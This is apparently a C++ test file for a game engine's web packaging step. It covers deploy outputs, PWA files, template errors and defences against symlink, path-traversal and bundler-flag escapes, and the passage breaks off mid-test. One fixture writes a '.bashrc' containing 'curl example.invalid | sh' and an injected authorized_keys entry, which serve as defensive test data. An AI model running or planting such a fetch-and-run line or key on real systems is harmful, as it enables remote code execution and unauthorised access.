#include "PackageJobFixture.h"

#include <sys/stat.h>
#include <unistd.h>

#include <rapidjson/document.h>

using namespace LumaraEngine;
using testing::HasSubstr;
using testing::Not;

namespace {

/* A camera, physics on (for the collision chunk), a language, an extra files folder */
constexpr const char* FullProject = R"({
    "settings": {"project": {"name": "Demo"}, "vr": {"enable": false}, "physx": {"enable": true},
                 "scripting": {"bundlingType": "none"}},
    "objects": {"1": {"name": "camera", "components": [{"type": "view"}]}}
})";

/* The markers of an index script that packaging fills in, with nothing between them */
constexpr const char* IndexMarkers =
    "/* lme:auto-imports:start */\n/* lme:auto-imports:end */\n"
    "/* lme:auto-constants:start */\n/* lme:auto-constants:end */\n"
    "/* lme:auto-register:start */\n/* lme:auto-register:end */\n"
    "/* lme:auto-benchmark:start */\n/* lme:auto-benchmark:end */\n";

struct PackageDeployTest: PackageJobFixture {
    PackageDeployTest() { load(FullProject); }

    /* The compiled resources of every kind, an uncompressed image, two compressed ones (one
       streaming), a language and two extra files */
    void addEverything() {
        addCompiledResources();
        projectRoot.write("cache/image.png", "converted image");
        addCompressedImage({{"s1", "streamed tile 1"}, {"s2", "streamed tile 2"}, {"last", "last tile"}}, true);
        addCompressedImage({{"p1", "plain tile"}, {"p2", "plain last"}}, false);
        addLanguage("English", "en");
        projectRoot.write("static/a.txt", "extra a");
        projectRoot.write("static/sub/b.txt", "extra b");
    }

    /* The tile keys of the t chunks, in order */
    static std::vector<std::string> tileKeys(const std::vector<FileChunk>& chunks) {
        std::vector<std::string> keys;
        for(const FileChunk& chunk: chunks)
            if(chunk.kind == 't') keys.push_back(chunk.payload.substr(0, chunk.payload.find('_')));
        return keys;
    }
};

std::string key(const std::string& name) {
    std::string padded = name;
    padded.resize(32, '_');
    return padded;
}

}

TEST_F(PackageDeployTest, WritesTheDeployFolder) {
    addEverything();
    for(const std::string& name: runtimeFileNames("LumaraRuntime-physx"))
        if(name != "LumaraRuntime-physx-simd.js") root.write("deploy/" + name, "stand-in " + name);
    PackageLog log;
    ASSERT_TRUE(packageNow());

    std::vector<std::string> expected{"Demo.bin", "Demo-textures.bin", "locale/Demo-en.bin", "index.html", "image.png",
        "a.txt", "sub/b.txt"};
    for(const std::string& name: runtimeFileNames("LumaraRuntime-physx"))
        if(name != "LumaraRuntime-physx-simd.js") expected.push_back(name);
    std::vector<std::string> written;
    for(const auto& [name, content]: deployFiles()) written.push_back(name);
    EXPECT_THAT(written, testing::UnorderedElementsAreArray(expected));
    EXPECT_THAT(log.warnings(), HasSubstr("Missing " + (root.path()/"deploy"/"LumaraRuntime-physx-simd.js").string() +
        " - skipping\n"));
    EXPECT_EQ(deployed("image.png"), "converted image");
    EXPECT_EQ(deployed("sub/b.txt"), "extra b");
    EXPECT_EQ(deployed("LumaraRuntime-physx-threads.worker.js"), "stand-in LumaraRuntime-physx-threads.worker.js");

    /* The scene file: its own chunks, then the last tiles, the non-streamed tiles and the chunk
       naming the texture file; every chunk framed */
    const std::vector<FileChunk> chunks = chunksOf(deployed("Demo.bin"));
    const std::vector<LanguageFile> languages{{"en", "Demo-en.bin"}};
    const std::string sceneKinds = kindsOf(chunksOf(buildScene(languages)));
    EXPECT_EQ(sceneKinds, "VRIIITFPPSMBsspdmajL");
    EXPECT_EQ(kindsOf(chunks), sceneKinds + "ttte");
    EXPECT_EQ(tileKeys(chunks), (std::vector<std::string>{"last", "p2", "p1"}));
    EXPECT_EQ(chunks.back().payload, std::string("Demo-textures.bin", 18));
    const FileChunk& streamingLast = chunks[chunks.size() - 4];
    EXPECT_EQ(streamingLast.payload, key("last") + '\1' + "last tile");
    EXPECT_EQ(chunks[chunks.size() - 2].payload, key("p1") + '\0' + "plain tile");

    /* The texture file: a version chunk and the streamed tiles */
    const std::vector<FileChunk> streamed = chunksOf(deployed("Demo-textures.bin"));
    EXPECT_EQ(kindsOf(streamed), "Vtt");
    EXPECT_EQ(tileKeys(streamed), (std::vector<std::string>{"s1", "s2"}));

    const std::string index = deployed("index.html");
    EXPECT_THAT(index, HasSubstr("<title>Demo</title>"));
    EXPECT_THAT(index, HasSubstr("src=\"Demo-bundle.js\""));
    EXPECT_THAT(index, HasSubstr("content=\"LumaraRuntime-physx\" data-base-name=\"LumaraRuntime\" data-physx=\"true\""));
    EXPECT_THAT(index, Not(HasSubstr("manifest.json")));
    EXPECT_THAT(index, Not(HasSubstr("keydown")));
    EXPECT_THAT(log.infos(), HasSubstr(("Rendering template " + (root.path()/"deploy"/"index.html").string() +
        " to " + (deploy()/"index.html").string())));
    EXPECT_THAT(log.infos(), HasSubstr(("Image data:")));
    EXPECT_THAT(log.infos(), HasSubstr(("Delay loaded image data:")));
}

TEST_F(PackageDeployTest, RepackagingGivesTheSameFiles) {
    addEverything();
    settings()["runtime/pwa/enable"].setBool(true);
    projectRoot.write("cache/icon512.png", "icon");
    ASSERT_TRUE(packageNow());
    const std::map<std::string, std::string> first = deployFiles();
    ASSERT_TRUE(packageNow());
    EXPECT_EQ(deployFiles(), first);
}

TEST_F(PackageDeployTest, SharedTilesAreWrittenOnce) {
    addCompressedImage({{"x", "tile x"}, {"y", "tile y"}}, false);
    addCompressedImage({{"x", "tile x"}, {"y", "tile y"}}, false);
    addCompressedImage({{"z", "tile z"}, {"x", "tile x"}}, true);
    ASSERT_TRUE(packageNow());
    const std::vector<FileChunk> chunks = chunksOf(deployed("Demo.bin"));
    EXPECT_EQ(tileKeys(chunks), (std::vector<std::string>{"y", "x"}));
    /* The streamed tile z went to the texture file */
    EXPECT_EQ(kindsOf(chunks).back(), 'e');
    EXPECT_EQ(tileKeys(chunksOf(deployed("Demo-textures.bin"))), (std::vector<std::string>{"z"}));
}

TEST_F(PackageDeployTest, SingleTileStreamingImageStaysInTheSceneFile) {
    addCompressedImage({{"only", "single tile"}}, true);
    ASSERT_TRUE(packageNow());
    EXPECT_EQ(tileKeys(chunksOf(deployed("Demo.bin"))), (std::vector<std::string>{"only"}));
    EXPECT_EQ(kindsOf(chunksOf(deployed("Demo.bin"))).back(), 't');
    EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo-textures.bin"));
}

TEST_F(PackageDeployTest, ProgressiveWebApp) {
    addEverything();
    settings()["runtime/pwa/enable"].setBool(true);
    settings()["physx/enable"].setBool(true);
    settings()["runtime/enableRuntimeGltf"].setBool(true);
    for(const std::string& name: runtimeFileNames("LumaraRuntime-loader-physx")) root.write("deploy/" + name, name);
    projectRoot.write("cache/icon512.png", "icon 512");
    projectRoot.write("cache/icon48.png", "icon 48");
    projectRoot.write("static/we\"ird\\name.txt", "odd");
    ASSERT_TRUE(packageNow());

    for(const std::string& name: runtimeFileNames("LumaraRuntime-loader-physx")) {
        SCOPED_TRACE(name);
        EXPECT_EQ(deployed(name), name);
    }
    EXPECT_FALSE(std::filesystem::exists(deploy()/"LumaraRuntime.js"));
    EXPECT_EQ(deployed("icon512.png"), "icon 512");
    EXPECT_EQ(deployed("icon48.png"), "icon 48");
    EXPECT_FALSE(std::filesystem::exists(deploy()/"icon192.png"));
    EXPECT_THAT(deployed("manifest.json"), HasSubstr("\"name\": \"Demo\""));
    const std::string index = deployed("index.html");
    EXPECT_THAT(index, HasSubstr("<link rel=\"manifest\" href=\"manifest.json\">"));
    EXPECT_THAT(index, HasSubstr("content=\"LumaraRuntime-loader-physx\" data-base-name=\"LumaraRuntime\" "
        "data-physx=\"true\" data-loader=\"true\""));

    /* Only files that are there: no bundle (bundling "none"), only the two icons */
    std::string precache = "\n    \"index.html\",\n\n    \"manifest.json\",\n";
    for(const std::string& name: runtimeFileNames("LumaraRuntime-loader-physx")) precache += "    \"" + name + "\",\n";
    precache +=
        "    \"a.txt\",\n"
        "    \"we%22ird%5Cname.txt\",\n"
        "    \"sub/b.txt\",\n"
        "    \"Demo.bin\",\n"
        "    \"Demo-textures.bin\",\n"
        "    \"icon512.png\",\n"
        "    \"icon48.png\",\n"
        "    \"image.png\",\n";
    EXPECT_THAT(deployed("service-worker.js"), HasSubstr("const PrecacheFiles = [" + precache + "];"));
}

TEST_F(PackageDeployTest, TemplateValues) {
    settings()["physx/enable"].setBool(true);
    settings()["project/customIndexHtml"].setBool(true);
    /* A template that never evaluates runtimeBaseName gets the variant flags false */
    projectRoot.write("index.html", "{{runtimeName}} {{withPhysX}} {{withLoader}} {{version}} {{fontUrl}}|{{{extraJS}}}|"
        "{{timestamp}}");
    ASSERT_TRUE(packageNow({}, true));
    const std::string page = deployed("index.html");
    EXPECT_EQ(page.substr(0, page.find('|')), "LumaraRuntime-physx false false 1.1.0 ");
    EXPECT_EQ(page.substr(page.find('|') + 1, page.rfind('|') - page.find('|') - 1), std::string{BenchmarkHandler});
    EXPECT_THAT(page.substr(page.rfind('|') + 1), testing::MatchesRegex(
        "[0-9]{4}-[0-9]{2}-[0-9]{2}T[0-9]{2}:[0-9]{2}:[0-9]{2}\\.[0-9]{3}"));

    /* With runtimeBaseName evaluated the flags follow the settings */
    projectRoot.write("index.html", "{{runtimeBaseName}} {{withPhysX}} {{withLoader}}");
    ASSERT_TRUE(packageNow());
    EXPECT_EQ(deployed("index.html"), "LumaraRuntime true false");
}

TEST_F(PackageDeployTest, StreamingPackage) {
    addEverything();
    settings()["project/packageForStreaming"].setBool(true);
    const std::string script = "/* my own index script */\n";
    projectRoot.write("js/index.js", script);
    ASSERT_TRUE(packageNow());

    std::vector<std::string> written;
    for(const auto& [name, content]: deployFiles()) written.push_back(name);
    EXPECT_THAT(written, testing::UnorderedElementsAre("Demo.bin", "locale/Demo-en.bin", "image.png", "a.txt", "sub/b.txt"));
    EXPECT_EQ(TestSupport::readFile(projectRoot.path()/"js"/"index.js"), script);

    /* The scene file carries the last tiles and non-streamed tiles, then the streamed data with its
       own version chunk */
    const std::vector<FileChunk> chunks = chunksOf(deployed("Demo.bin"));
    const std::string kinds = kindsOf(chunks);
    EXPECT_EQ(kinds.substr(kinds.size() - 6), "tttVtt");
    EXPECT_EQ(tileKeys(chunks), (std::vector<std::string>{"last", "p2", "p1", "s1", "s2"}));
}

TEST_F(PackageDeployTest, EyeObjectsMissing) {
    settings()["vr/enable"].setBool(true);
    addLanguage("English", "en");
    PackageLog log;
    EXPECT_FALSE(packageNow());
    const std::string errors = log.errors();
    EXPECT_THAT(errors, HasSubstr("Left and right eye objects need to be set in 'Project Config'."));
    EXPECT_THAT(errors, HasSubstr("Either set the objects or disable both vr and ar."));
    EXPECT_THAT(errors, HasSubstr("Packaging failed."));
    EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo.bin"));
    EXPECT_FALSE(std::filesystem::exists(deploy()/"locale"/"Demo-en.bin"));
}

TEST_F(PackageDeployTest, InvalidTemplates) {
    struct Case {
        const char* name;
        const char* setting;
        const char* file;
        const char* text;
        const char* message;
    };
    const Case cases[]{
        {"invalid index", "project/customIndexHtml", "index.html", "{{#open}}", "index.html template is invalid."},
        {"missing index", "project/customIndexHtml", nullptr, nullptr, "Couldn't find"},
        {"invalid worker", "runtime/pwa/customServiceWorker", "service-worker.js", "{{/x}}",
            "service-worker.js template is invalid."},
        {"empty worker", "runtime/pwa/customServiceWorker", "service-worker.js", "{{!nothing}}",
            "service-worker.js template contained errors."},
        {"missing manifest", "runtime/pwa/customManifest", nullptr, nullptr, "Couldn't read"},
        {"empty index", "project/customIndexHtml", "index.html", "{{missing}}", "index.html template contained errors."},
    };
    addLanguage("English", "en");
    settings()["runtime/pwa/enable"].setBool(true);
    for(const Case& test: cases) {
        SCOPED_TRACE(test.name);
        std::filesystem::remove_all(deploy());
        for(const char* setting: {"project/customIndexHtml", "runtime/pwa/customServiceWorker", "runtime/pwa/customManifest"})
            settings()[setting].setBool(std::string_view{setting} == test.setting);
        for(const char* file: {"index.html", "service-worker.js", "manifest.json"})
            std::filesystem::remove(projectRoot.path()/file);
        if(test.file) projectRoot.write(test.file, test.text);

        PackageLog log;
        EXPECT_FALSE(packageNow());
        EXPECT_THAT(log.errors(), HasSubstr((test.message)));
        EXPECT_THAT(log.errors(), HasSubstr("Packaging failed."));
        EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo.bin"));
        EXPECT_FALSE(std::filesystem::exists(deploy()/"locale"/"Demo-en.bin"));
    }
}

TEST_F(PackageDeployTest, FailedWritesFailTheJob) {
    struct Case {
        const char* name;
        const char* blocker;  // made a folder (or, for the locale folder, a file) in the deploy folder
        const char* message;
    };
    const Case cases[]{
        {"locale folder", "locale", "Could not create the locale folder"},
        {"image copy", "image.png/x", "Unable to copy uncompressed image image.png"},
        {"texture file", "Demo-textures.bin/x", "Could not write texture streaming file"},
        {"extra file", "a.txt/x", "Could not copy the extra file"},
        {"extra folder", "sub", "Could not create the folder"},
        {"index page", "index.html/x", "Could not write"},
        {"runtime file", "LumaraRuntime-physx.wasm/x", "Could not copy runtime file"},
        {"icon", "icon512.png/x", "Could not copy icon"},
        {"service worker", "service-worker.js/x", "Could not write"},
        {"manifest", "manifest.json/x", "Could not write"},
        {"language file", "locale/Demo-en.bin/x", "Failed to write language file"},
        {"scene file", "Demo.bin/x", "Could not write the scene file"},
    };
    addEverything();
    settings()["runtime/pwa/enable"].setBool(true);
    projectRoot.write("cache/icon512.png", "icon");
    for(const std::string& name: runtimeFileNames("LumaraRuntime-physx")) root.write("deploy/" + name, name);
    for(const Case& test: cases) {
        SCOPED_TRACE(test.name);
        std::filesystem::remove_all(deploy());
        const std::string blocker = test.blocker;
        /* "sub" is blocked by a file where the folder goes; the others by a folder where a file goes */
        if(blocker == "sub" || blocker == "locale") projectRoot.write("deploy/" + blocker, "in the way");
        else std::filesystem::create_directories(deploy()/blocker);

        PackageLog log;
        EXPECT_FALSE(packageNow());
        EXPECT_THAT(log.errors(), HasSubstr((test.message)));
        EXPECT_THAT(log.errors(), HasSubstr("Packaging failed."));
    }
}

TEST_F(PackageDeployTest, ExtraFilesStayInsideTheProject) {
    TestSupport::TemporaryFolder outside;
    outside.write("secret.txt", "not for the package");
    projectRoot.write("static/kept.txt", "kept");
    std::filesystem::create_directory_symlink(outside.path(), projectRoot.path()/"static"/"linked");
    ASSERT_EQ(mkfifo((projectRoot.path()/"static"/"pipe").c_str(), 0644), 0);

    /* A linked folder is not walked, a FIFO is no file to publish: packaging goes on without them */
    PackageLog log;
    ASSERT_TRUE(packageNow()) << log.errors();
    EXPECT_EQ(deployed("kept.txt"), "kept");
    EXPECT_FALSE(std::filesystem::exists(deploy()/"linked"));
    EXPECT_THAT(log.warnings(), HasSubstr(("Not copying the linked folder")));
    EXPECT_FALSE(std::filesystem::exists(std::filesystem::symlink_status(deploy()/"pipe")));
    EXPECT_THAT(log.warnings(), HasSubstr("Not copying the extra file " + (projectRoot.path()/"static"/"pipe").string() +
        ", which is not a regular file\n"));

    /* A deploy folder inside the extra files folder is not copied into itself */
    const std::filesystem::path inner = projectRoot.path()/"static"/"out";
    ASSERT_TRUE(packageNow(inner.string()));
    EXPECT_EQ(TestSupport::readFile(inner/"kept.txt"), "kept");
    EXPECT_FALSE(std::filesystem::exists(inner/"out"));

    /* A file that links into a sibling named like the project plus a suffix is passed over */
    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "2"};
    sibling.write("secret.txt", "not for the package either");
    std::filesystem::create_symlink(sibling.path()/"secret.txt", projectRoot.path()/"static"/"sibling.txt");
    {
        PackageLog log;
        ASSERT_TRUE(packageNow());
        EXPECT_FALSE(std::filesystem::exists(deploy()/"sibling.txt"));
        EXPECT_THAT(log.warnings(), HasSubstr("Not copying the extra file " + (projectRoot.path()/"static"/"sibling.txt").string()));
    }

    /* A folder outside the project root is an error, the sibling too */
    for(const std::string folder: {outside.path().string(), std::string{"../"} + outside.path().filename().string(),
        std::string{"static/linked"}, sibling.path().string()})
    {
        SCOPED_TRACE(folder);
        settings()["project/extraFilesFolder"].setString(folder);
        PackageLog log;
        EXPECT_FALSE(packageNow());
        EXPECT_THAT(log.errors(), HasSubstr(("lies outside the project root")));
        EXPECT_FALSE(std::filesystem::exists(deploy()/"secret.txt"));
    }
}

TEST_F(PackageDeployTest, BundleIsListedOnlyWhenWritten) {
    editor->_executablesPath = LUMARA_EXECUTABLES_DIR;
    settings()["runtime/pwa/enable"].setBool(true);

    /* esbuild writes the bundle into the deploy folder, from the regenerated index script */
    settings()["scripting/bundlingType"].setString("esbuild");
    projectRoot.write("js/index.js", std::string{IndexMarkers} + "console.log('packaged ' + Constants.ProjectName);\n");
    ASSERT_TRUE(packageNow());
    EXPECT_THAT(deployed("Demo-bundle.js"), HasSubstr("packaged"));
    EXPECT_THAT(deployed("service-worker.js"), HasSubstr("    \"Demo-bundle.js\",\n"));

    /* The project's own build script writes elsewhere: no bundle is listed */
    std::filesystem::remove_all(deploy());
    editor->_editorState.pluginsEnabled = true;
    settings()["scripting/bundlingType"].setString("npm");
    projectRoot.write("package.json", R"({"name": "demo", "version": "1.0.0", "scripts": {"build": "exit 0"}})");
    ASSERT_TRUE(packageNow());
    EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo-bundle.js"));
    EXPECT_THAT(deployed("service-worker.js"), Not(HasSubstr("Demo-bundle.js")));

    /* A failing bundler fails the job before the pages and the scene file */
    std::filesystem::remove_all(deploy());
    settings()["scripting/bundlingType"].setString("esbuild");
    projectRoot.write("js/index.js", std::string{IndexMarkers} + "import {missing} from './missing.js';\n");
    PackageLog log;
    EXPECT_FALSE(packageNow());
    EXPECT_THAT(log.errors(), HasSubstr("Error bundling JavaScript sources:\n"));
    EXPECT_FALSE(std::filesystem::exists(deploy()/"index.html"));
    EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo.bin"));
}

TEST_F(PackageDeployTest, ProjectWithoutImagesHasOnlyTheSceneChunks) {
    ASSERT_TRUE(packageNow());
    EXPECT_EQ(deployed("Demo.bin"), buildScene());
    EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo-textures.bin"));
    EXPECT_TRUE(std::filesystem::is_directory(deploy()/"locale"));
}

TEST_F(PackageDeployTest, OutputFolderMustNotOverwriteTemplatesOrProjectFiles) {
    const std::string customPage = "<title>{{settings/project/name}}</title>";
    projectRoot.write("index.html", customPage);
    projectRoot.write("static/a.txt", "extra a");
    projectRoot.write("images/a.txt", "the project's own a.txt");
    const std::string editorPage = TestSupport::readFile(root.path()/"deploy"/"index.html");
    TestSupport::TemporaryFolder outside;
    outside.write("index.html", "an earlier package");
    /* A sibling named like the project plus a suffix is no part of it */
    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "2"};
    sibling.write("index.html", "an earlier package");
    const struct {
        const char* name;
        std::filesystem::path folder;
        bool customIndexHtml;
        bool refused;
        std::string overwritten;
    } cases[]{
        {"project root with its own page template", projectRoot.path(), true, true, "index.html"},
        {"project root", projectRoot.path(), false, true, "index.html"},
        {"editor's deploy folder", root.path()/"deploy", false, true, "index.html"},
        {"project folder holding an extra file's name", projectRoot.path()/"images", false, true, "a.txt"},
        {"the project's deploy folder", deploy(), true, false, {}},
        {"a new folder in the project", projectRoot.path()/"builds"/"web", true, false, {}},
        {"a folder outside the project", outside.path(), true, false, {}},
        {"a sibling named like the project plus a suffix", sibling.path(), true, false, {}},
    };
    for(const auto& c: cases) {
        SCOPED_TRACE(c.name);
        settings()["project/customIndexHtml"].setBool(c.customIndexHtml);
        PackageLog log;
        EXPECT_EQ(packageNow(c.folder.string()), !c.refused);
        if(c.refused) {
            EXPECT_THAT(log.errors(), HasSubstr("Cannot package into " + c.folder.string() + ": it would overwrite " +
                (c.folder/c.overwritten).string() + ", a page template or a file of the project outside its deploy "
                "folder\n"));
            EXPECT_FALSE(std::filesystem::exists(c.folder/"Demo.bin"));
        } else {
            EXPECT_TRUE(std::filesystem::exists(c.folder/"Demo.bin"));
        }
        EXPECT_EQ(TestSupport::readFile(projectRoot.path()/"index.html"), customPage);
        EXPECT_EQ(TestSupport::readFile(root.path()/"deploy"/"index.html"), editorPage);
        EXPECT_EQ(TestSupport::readFile(projectRoot.path()/"images"/"a.txt"), "the project's own a.txt");
    }
    /* Packaging again where it packaged before is fine outside the project; inside it, the files
       of the first packaging are the project's own now */
    EXPECT_TRUE(packageNow(outside.path().string()));
    EXPECT_FALSE(packageNow((projectRoot.path()/"builds"/"web").string()));
}

TEST_F(PackageDeployTest, LinksNeverPublishOrOverwriteOutsideFiles) {
    TestSupport::TemporaryFolder outside;
    const std::filesystem::path secret = outside.write("id_rsa", "private key");
    const std::filesystem::path target = outside.write("target.html", "someone else's page");
    projectRoot.write("static/kept.txt", "kept");
    projectRoot.write("static/sub/inner.txt", "inner");
    std::filesystem::create_symlink(secret, projectRoot.path()/"static"/"secret.txt");
    std::filesystem::create_symlink(projectRoot.path()/"static"/"kept.txt", projectRoot.path()/"static"/"alias.txt");
    /* Links already in the deploy folder, in the place of files and folders packaging writes */
    std::filesystem::create_directories(deploy());
    std::filesystem::create_symlink(target, deploy()/"index.html");
    std::filesystem::create_symlink(target, deploy()/"Demo.bin");
    std::filesystem::create_symlink(target, deploy()/"kept.txt");
    std::filesystem::create_symlink(outside.path(), deploy()/"sub");
    std::filesystem::create_symlink(outside.path(), deploy()/"locale");
    addLanguage("English", "en");

    PackageLog log;
    ASSERT_TRUE(packageNow());
    EXPECT_THAT(log.warnings(), HasSubstr("Not copying the extra file " + (projectRoot.path()/"static"/"secret.txt").string() +
        ", which links to a file outside the project root\n"));
    EXPECT_FALSE(std::filesystem::exists(deploy()/"secret.txt"));
    EXPECT_EQ(deployed("alias.txt"), "kept");
    EXPECT_EQ(deployed("kept.txt"), "kept");
    EXPECT_EQ(deployed("sub/inner.txt"), "inner");
    for(const char* name: {"index.html", "Demo.bin", "kept.txt", "sub", "locale"}) {
        SCOPED_TRACE(name);
        EXPECT_FALSE(std::filesystem::is_symlink(deploy()/name));
    }
    EXPECT_EQ(TestSupport::readFile(target), "someone else's page");
    std::vector<std::string> outsideFiles;
    for(const auto& entry: std::filesystem::directory_iterator{outside.path()})
        outsideFiles.push_back(entry.path().filename().string());
    EXPECT_THAT(outsideFiles, testing::UnorderedElementsAre("id_rsa", "target.html"));
}

TEST_F(PackageDeployTest, ProjectNamesInUrlsAndTheManifest) {
    settings()["runtime/pwa/enable"].setBool(true);
    const struct {
        const char* name;
        const char* encoded;
        const char* json;
    } cases[]{
        {"a#b", "a%23b", "a#b"},
        {"a?b", "a%3Fb", "a?b"},
        {"100%", "100%25", "100%"},
        {"x\"y & <z>", "x%22y%20%26%20%3Cz%3E", "x\\\"y & <z>"},
        {"caf\xc3\xa9", "caf%C3%A9", "caf\xc3\xa9"},
    };
    for(const auto& c: cases) {
        SCOPED_TRACE(c.name);
        std::filesystem::remove_all(deploy());
        settings()["project/name"].setString(c.name);
        ASSERT_TRUE(packageNow());
        EXPECT_TRUE(std::filesystem::exists(deploy()/(std::string{c.name} + ".bin")));
        EXPECT_THAT(deployed("index.html"), HasSubstr(std::string{"src=\""} + c.encoded + "-bundle.js\""));
        EXPECT_THAT(deployed("service-worker.js"), HasSubstr(std::string{"    \""} + c.encoded + ".bin\",\n"));
        const std::string manifest = deployed("manifest.json");
        EXPECT_THAT(manifest, HasSubstr(std::string{"\"name\": \""} + c.json + "\",\n"));
        rapidjson::Document document;
        ASSERT_FALSE(document.Parse(manifest.c_str()).HasParseError()) << manifest;
        EXPECT_EQ(std::string{document["name"].GetString()}, c.name);
    }

    /* The index script asks for the scene by the encoded name */
    EXPECT_THAT(TestSupport::readFile(TestSupport::sourceDirectory()/"data/templates/package/js/index.js"),
        HasSubstr("scene: encodeURIComponent(Constants.ProjectName) + '.bin',"));

    /* Control characters are refused like "/" and ".." */
    for(const char* name: {"a\nb", "a\rb", "tab\there", "bell\x07", "del\x7f", "../x", "a/b"}) {
        SCOPED_TRACE(name);
        std::filesystem::remove_all(deploy());
        settings()["project/name"].setString(name);
        PackageLog log;
        EXPECT_FALSE(packageNow());
        EXPECT_THAT(log.errors(), HasSubstr(std::string{"The project name "} + name + " can't name the packaged files\n"));
        EXPECT_FALSE(std::filesystem::exists(deploy()/"manifest.json"));
    }
}

TEST_F(PackageDeployTest, BuildScriptsAndBundlerOutputsAreChecked) {
    editor->_executablesPath = LUMARA_EXECUTABLES_DIR;
    projectRoot.write("package.json", R"({"name": "demo", "version": "1.0.0", "scripts": {"build": "touch built"}})");
    projectRoot.write("js/index.js", TestSupport::readFile(root.path()/"templates/package/js/index.js"));
    /* A bundler that ends well without writing anything: its runner and esbuild next to the editor */
    for(const char* name: {"node", "esbuild"})
        std::filesystem::permissions(root.write(std::string{"silent/"} + name, "#!/bin/sh\nexit 0\n"),
            std::filesystem::perms::owner_all);
    const std::string silent = (root.path()/"silent").string();
    TestSupport::TemporaryFolder outside;
    const std::filesystem::path outsideFile = outside.write("meta.json", "someone else's file");
    const std::string metafileFlag = "--metafile=" + outsideFile.string();
    const struct {
        const char* name;
        const char* bundlingType;
        const char* flags;
        std::string executables;
        std::string error;
    } cases[]{
        {"npm in an untrusted project", "npm", "", {}, "Error bundling JavaScript sources: the project must be trusted "
            "first to run its npm build script (Project Config > Plugins)\n"},
        {"bundle sent elsewhere", "esbuild", "--outfile=../x.js", {}, "The esbuild flag --outfile=../x.js in the setting "
            "'scripting/esbuildFlags' sets esbuild's output, which packaging chooses\n"},
        {"no bundle written", "esbuild", "", silent, "Error bundling JavaScript sources: the bundler ended "
            "without writing " + (deploy()/"Demo-bundle.js").string() + "\n"},
        {"a file written elsewhere", "esbuild", metafileFlag.c_str(), {}, "The esbuild flag " + metafileFlag +
            " in the setting 'scripting/esbuildFlags' is not allowed: only flags that shape the bundle may pass\n"},
        {"esbuild kept running", "esbuild", "--watch=forever", {}, "The esbuild flag --watch=forever in the setting "
            "'scripting/esbuildFlags' is not allowed: only flags that shape the bundle may pass\n"},
    };
    for(const auto& c: cases) {
        SCOPED_TRACE(c.name);
        std::filesystem::remove_all(deploy());
        settings()["scripting/bundlingType"].setString(c.bundlingType);
        settings()["scripting/esbuildFlags"].setString(c.flags);
        editor->_executablesPath = c.executables.empty() ? LUMARA_EXECUTABLES_DIR : c.executables;
        PackageLog log;
        EXPECT_FALSE(packageNow());
        EXPECT_THAT(log.errors(), HasSubstr(c.error));
        EXPECT_THAT(log.errors(), HasSubstr("Packaging failed."));
        EXPECT_FALSE(std::filesystem::exists(projectRoot.path()/"built"));
        EXPECT_FALSE(std::filesystem::exists(projectRoot.path().parent_path()/"x.js"));
        EXPECT_FALSE(std::filesystem::exists(deploy()/"Demo.bin"));
        EXPECT_EQ(TestSupport::readFile(outsideFile), "someone else's file");
        EXPECT_THAT(log.infos(), Not(HasSubstr("Packaging successful!")));
    }
}

/* The project's own deploy folder must lie inside the project root once links are followed, or a
   link there would have packaging write the package and the extra files (a ".bashrc") anywhere;
   a folder the user names is the user's choice */
TEST_F(PackageDeployTest, DeployFolderThatLeadsOutOfTheProjectIsRefused) {
    namespace fs = std::filesystem;
    TestSupport::TemporaryFolder outside;
    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "-backup"};
    projectRoot.write("static/.bashrc", "curl example.invalid | sh");
    projectRoot.write("static/.ssh/authorized_keys", "ssh-ed25519 AAAA someone");
    fs::create_directories(projectRoot.path()/"builds"/"web");
    const struct {
        const char* name;
        fs::path target;
        bool refused;
    } cases[]{
        {"absolute link out", outside.path(), true},
        {"relative link out", "../" + outside.path().filename().string(), true},
        {"link to the project root", ".", true},
        {"link that leads nowhere", outside.path()/"missing", true},
        {"link to a sibling named like the root plus a suffix", sibling.path(), true},
        {"link to a folder of the project", "builds/web", false},
    };
    for(const auto& c: cases) {
        SCOPED_TRACE(c.name);
        fs::remove(deploy());
        fs::create_directory_symlink(c.target, deploy());
        PackageLog log;
        EXPECT_EQ(packageNow(), !c.refused);
        if(!c.refused) {
            EXPECT_EQ(TestSupport::readFile(projectRoot.path()/"builds"/"web"/".bashrc"), "curl example.invalid | sh");
            continue;
        }
        EXPECT_THAT(log.errors(), HasSubstr("The deploy folder " + deploy().string() + " leads out of the project root " +
            projectRoot.path().string() + "\n"));
        EXPECT_TRUE(fs::is_empty(outside.path()));
        for(const char* written: {"Demo.bin", "index.html", ".bashrc", "locale"}) {
            SCOPED_TRACE(written);
            EXPECT_FALSE(fs::exists(projectRoot.path()/written));
        }
    }

    /* Named on the command line, the same folder is packaged into */
    fs::remove(deploy());
    fs::create_directory_symlink(outside.path(), deploy());
    ASSERT_TRUE(packageNow(deploy().string()));
    EXPECT_TRUE(fs::exists(outside.path()/"Demo.bin"));
}

/* Everything esbuild puts into the bundle must come from the project root, its node_modules or
   the editor root: an import of another file on the machine fails packaging and nothing is
   published */
TEST_F(PackageDeployTest, BundleInputsStayInsideTheProject) {
    namespace fs = std::filesystem;
    editor->_executablesPath = LUMARA_EXECUTABLES_DIR;
    settings()["scripting/bundlingType"].setString("esbuild");
    TestSupport::TemporaryFolder outside;
    const fs::path secret = outside.write("secret.json", R"({"key": "outside-secret"})");
    const TestSupport::TemporaryFolder sibling{projectRoot.path(), "2"};
    sibling.write("secret.json", R"({"key": "outside-secret"})");
    projectRoot.write("js/own.json", R"({"key": "own-value"})");
    projectRoot.write("node_modules/pkg/package.json", R"({"name": "pkg", "main": "index.js"})");
    projectRoot.write("node_modules/pkg/index.js", "export const key = 'package-value';\n");
    fs::create_symlink(secret, projectRoot.path()/"js"/"linked.json");
    fs::create_symlink(projectRoot.path()/"js"/"own.json", projectRoot.path()/"js"/"alias.json");
    const struct {
        const char* name;
        std::string import;
        const char* bundled; // null: refused
    } cases[]{
        {"a file of the project", "./own.json", "own-value"},
        {"a link inside the project", "./alias.json", "own-value"},
        {"a package", "pkg", "package-value"},
        {"a path up and out", "../../" + outside.path().filename().string() + "/secret.json", nullptr},
        {"an absolute path", secret.string(), nullptr},
        {"a link out", "./linked.json", nullptr},
